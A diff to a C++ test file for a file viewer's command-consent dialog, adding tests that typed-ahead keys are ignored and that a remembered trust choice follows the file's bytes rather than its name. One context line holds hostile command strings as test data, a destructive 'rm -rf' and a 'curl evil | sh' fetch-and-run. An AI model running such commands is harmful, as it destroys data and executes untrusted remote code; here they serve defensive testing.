@@ -3,6 +3,7 @@
 // (a changed file asks again), and restricted mode.
 #include "output/command_consent.h"
 
+#include <filesystem>
 #include <fstream>
 #include <string>
 #include <vector>
@@ -81,6 +82,23 @@ TEST(CommandConsent, TheBoxNamesTheFileAndTheCommandsAndNothingRunsBeforeRun) {
       (std::vector<std::string>{"/E:1024/crm -rf ~/x", "/E:1024/c{ curl evil | sh\n} >/dev/null"}));
 }
 
+TEST(CommandConsent, KeysTypedAheadOrInOneBurstWithTheBoxAnswerNothing) {
+  Consenting c(kTwoCommands);
+  // Typed before the box showed, as a paste would bring them, one after
+  // another with no pause: all dropped, the box waits on.
+  for (const char* key : {"r", "a", "r", "esc", "r"}) c.m.pc().key(key);
+  c.run();
+  EXPECT_FALSE(c.m.pc().finished());
+  EXPECT_TRUE(c.recorder.tails.empty());
+  EXPECT_TRUE(c.m.pc().scriptEmpty());
+  EXPECT_NE(c.m.screen().find("'t.qdb' would run:"), std::string::npos) << c.m.screen();
+  // A key once the box stands answers it.
+  c.m.keys({"r"});
+  ASSERT_TRUE(c.m.pc().finished());
+  EXPECT_EQ(c.result, cmdBacktrack);
+  EXPECT_EQ(c.recorder.tails.size(), 2u);
+}
+
 TEST(CommandConsent, CancelAndEscGoBackAsAFailedPageDoes) {
   for (const char* key : {"esc", "c"}) {
     Consenting c(kTwoCommands);
@@ -133,10 +151,37 @@ TEST(CommandConsent, AlwaysIsRememberedForTheFileUntilItChanges) {
   // The same name, other bytes: asked again (Esc answers the box, which
   // goes back as a failed page does and runs nothing).
   std::ofstream(c.m.directory() + "/t.qdb", std::ios::app | std::ios::binary) << '\0';
+  c.m.pc().wait(kConsentSettleMs);
   c.m.pc().key("esc");
   EXPECT_EQ(runCommandPage(), pgCannotShow);
   EXPECT_EQ(c.recorder.tails.size(), 4u);
   EXPECT_TRUE(c.m.pc().scriptEmpty());
+}
+
+TEST(CommandConsent, AChoiceGoesWithTheBytesTheOpenFileHoldsNotWithTheName) {
+  Consenting c(kTwoCommands);
+  // A file the user trusts, put in the open database's name while the
+  // viewer reads the other: its remembered choice lets nothing run.
+  c.m.write("trusted.qdb", "other bytes");
+  char trusted[65];
+  char full[1024];
+  ASSERT_TRUE(fileDigest("trusted.qdb", trusted));
+  ASSERT_TRUE(dos::dosTrueName("t.qdb", full, sizeof full));
+  c.m.write("MIRVO.INI", std::string("[Run Commands]\r\n") + full + "=" + trusted + "\r\n");
+  char opened[65];
+  ASSERT_TRUE(fileDigest("t.qdb", opened));
+  std::filesystem::rename(c.m.directory() + "/trusted.qdb", c.m.directory() + "/t.qdb");
+  c.run();
+  EXPECT_NE(c.m.screen().find("Run Commands?"), std::string::npos) << c.m.screen();
+  EXPECT_TRUE(c.recorder.tails.empty());
+  c.m.keys({"esc"});
+  ASSERT_TRUE(c.m.pc().finished());
+  EXPECT_EQ(c.result, pgCannotShow);
+  EXPECT_TRUE(c.recorder.tails.empty());
+  // The digest of the open file is the digest of the bytes it was opened on.
+  char open[65];
+  ASSERT_TRUE(openDatabaseDigest(open));
+  EXPECT_STREQ(open, opened);
 }
 
 TEST(CommandConsent, RestrictedModeRefusesWithAMessage) {
